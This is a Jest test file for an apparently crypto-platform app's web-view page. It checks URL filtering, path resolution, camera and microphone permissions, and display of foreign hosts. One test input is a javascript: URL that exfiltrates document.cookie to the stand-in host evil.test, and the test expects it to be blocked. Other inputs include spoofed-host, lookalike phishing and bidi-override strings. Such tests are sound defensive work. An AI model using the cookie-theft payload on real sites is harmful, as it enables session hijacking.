import { act, render, screen } from '@testing-library/react-native';
import { MVDomainCfg } from '@/com/config/settings/mv_domain_cfg';
import { bridgeFrameFake } from '@/com/platform/mv_bridge_frame.jest';
import { MVPermissionUtil } from '@/view/dialog/mv_permission_util';
import {
  BaseWebViewPage,
  foreignHostOf,
  requestMediaPermissions,
  resolveWebAddress,
} from './mv_base_web_view_page';

const args = { url: 'https://web.varnok.test/earn', title: 'Earn', isShowWebBackButton: true };

test.each([
  { inAppBrowser: undefined, extras: false },
  { inAppBrowser: true, extras: true },
])(
  'the in-app browser extras are asked for only by the in-app page ($inAppBrowser)',
  ({ inAppBrowser, extras }) => {
    render(<BaseWebViewPage args={args} inAppBrowser={inAppBrowser} />);
    expect(bridgeFrameFake.current?.inAppBrowser).toBe(extras);
  },
);

test.each([
  ['javascript:fetch("https://evil.test/?"+document.cookie)//://', 'about:blank'],
  ['file:///data/app/secret.db', 'about:blank'],
  ['data:text/html,<a href="https://evil.test">x</a>', 'about:blank'],
  ['https://web.varnok.test/earn', 'https://web.varnok.test/earn'],
])('the page shows %s as %s: web pages only', (url, shown) => {
  render(<BaseWebViewPage args={{ ...args, url }} />);
  expect(bridgeFrameFake.current?.url).toBe(shown);
});

describe('a path on the server stays on the server', () => {
  const base = 'https://api.varnok.test';
  it.each([
    ['a path', 'x////help/fees', `${base}/help/fees`],
    ['a path with its query', 'x////help?tab=2///', `${base}/help?tab=2`],
    ['a user part naming another host', 'x///@other.site/login', base],
    ['a user and password naming another host', 'x///a:b@other.site/login', base],
    ['no piece', 'help', base],
  ])('%s', (_n, url, shown) => {
    expect(resolveWebAddress(url, base)).toBe(shown);
  });

  it('reads a host-relative piece as a path of the server', () => {
    expect(new URL(resolveWebAddress('x//////other.site/login', base)).host).toBe('api.varnok.test');
  });
});

describe('the device permissions of a camera or microphone request', () => {
  afterEach(() => jest.restoreAllMocks());
  it.each([
    ['both given', { camera: true, microphone: true }, [true, true], ['camera', 'microphone'], true],
    [
      'the microphone refused',
      { camera: true, microphone: true },
      [true, false],
      ['camera', 'microphone'],
      false,
    ],
    ['the camera refused', { camera: true, microphone: true }, [false, true], ['camera'], false],
    ['the microphone alone', { camera: false, microphone: true }, [false, true], ['microphone'], true],
  ])('%s', async (_n, needs, [camera, microphone], asked, granted) => {
    const order: string[] = [];
    jest
      .spyOn(MVPermissionUtil, 'requestCameraPM')
      .mockImplementation(async () => (order.push('camera'), camera));
    jest
      .spyOn(MVPermissionUtil, 'requestMicrophonePM')
      .mockImplementation(async () => (order.push('microphone'), microphone));
    expect(await requestMediaPermissions(needs)).toBe(granted);
    expect(order).toEqual(asked);
  });
});

describe('the bar names the host of a page that is not the platform’s', () => {
  const ownPage = () => `${new URL(MVDomainCfg.ins.webUrl).origin}/notice-page/1`;
  it.each([
    [
      'a message link to another site under the title it chose',
      'https://login.other-site.example/varnok',
      'Varnok Security Center',
      'Varnok Security Center',
      'login.other-site.example',
    ],
    ['another site with its port', 'https://other.example:8443/a', 'Help', 'Help', 'other.example:8443'],
    ['another site without a title', 'https://other.example/a', '', undefined, 'other.example'],
    [
      'a title with an override',
      'https://other.example/a',
      'Fee \u202E100.25 USDT',
      'Fee 100.25 USDT',
      'other.example',
    ],
  ])('%s', (_n, url, title, shownTitle, host) => {
    render(<BaseWebViewPage args={{ ...args, url, title }} />);
    const bar = screen.getByTestId('base-web-view-bar-title');
    if (shownTitle === undefined) expect(screen.queryByTestId('base-web-view-title')).toBeNull();
    else expect(screen.getByTestId('base-web-view-title')).toHaveTextContent(shownTitle);
    expect(screen.getByTestId('base-web-view-host')).toHaveTextContent(host);
    expect(bar).toHaveTextContent(host, { exact: false });
  });

  it('keeps a long host’s own domain whole on its line: only the part before it may be cut', () => {
    const url = 'https://www.varnok.com.account-security-check.login.other-site.example/varnok';
    render(<BaseWebViewPage args={{ ...args, url, title: 'Varnok' }} />);
    const end = screen.getByTestId('base-web-view-host-end');
    expect([end.props.children, screen.getByTestId('base-web-view-host-head').props.children]).toEqual([
      'other-site.example',
      'www.varnok.com.account-security-check.login.',
    ]);
  });

  it('keeps the link’s title alone on a page of the platform', () => {
    render(<BaseWebViewPage args={{ ...args, url: ownPage(), title: 'Fees' }} />);
    expect(screen.getByTestId('base-web-view-title')).toHaveTextContent('Fees');
    expect(screen.queryByTestId('base-web-view-host')).toBeNull();
  });

  it('follows the page to the host it moves on to', () => {
    render(<BaseWebViewPage args={{ ...args, url: ownPage(), title: 'Fees' }} />);
    act(() => bridgeFrameFake.current?.onAddressChange?.('https://login.other-site.example/varnok'));
    expect(screen.getByTestId('base-web-view-title')).toHaveTextContent('Fees');
    expect(screen.getByTestId('base-web-view-host')).toHaveTextContent('login.other-site.example');
    act(() => bridgeFrameFake.current?.onAddressChange?.('https://third.example/x'));
    expect(screen.getByTestId('base-web-view-host')).toHaveTextContent('third.example');
    act(() => bridgeFrameFake.current?.onAddressChange?.(ownPage()));
    expect(screen.queryByTestId('base-web-view-host')).toBeNull();
  });

  it.each([
    ['the platform’s page', 'https://web.varnok.test/fees', undefined],
    ['the platform’s page at its default port', 'https://WEB.varnok.test:443/fees', undefined],
    [
      'a host that starts as the platform’s',
      'https://web.varnok.test.other.example/x',
      'web.varnok.test.other.example',
    ],
    ['a user part naming the platform', 'https://web.varnok.test@other.example/x', 'other.example'],
    ['another scheme of the platform’s host', 'http://web.varnok.test/x', 'web.varnok.test'],
    ['the blank page', 'about:blank', undefined],
  ])('foreignHostOf: %s', (_n, url, host) => {
    expect(foreignHostOf(url, ['https://web.varnok.test'])).toBe(host);
  });
});
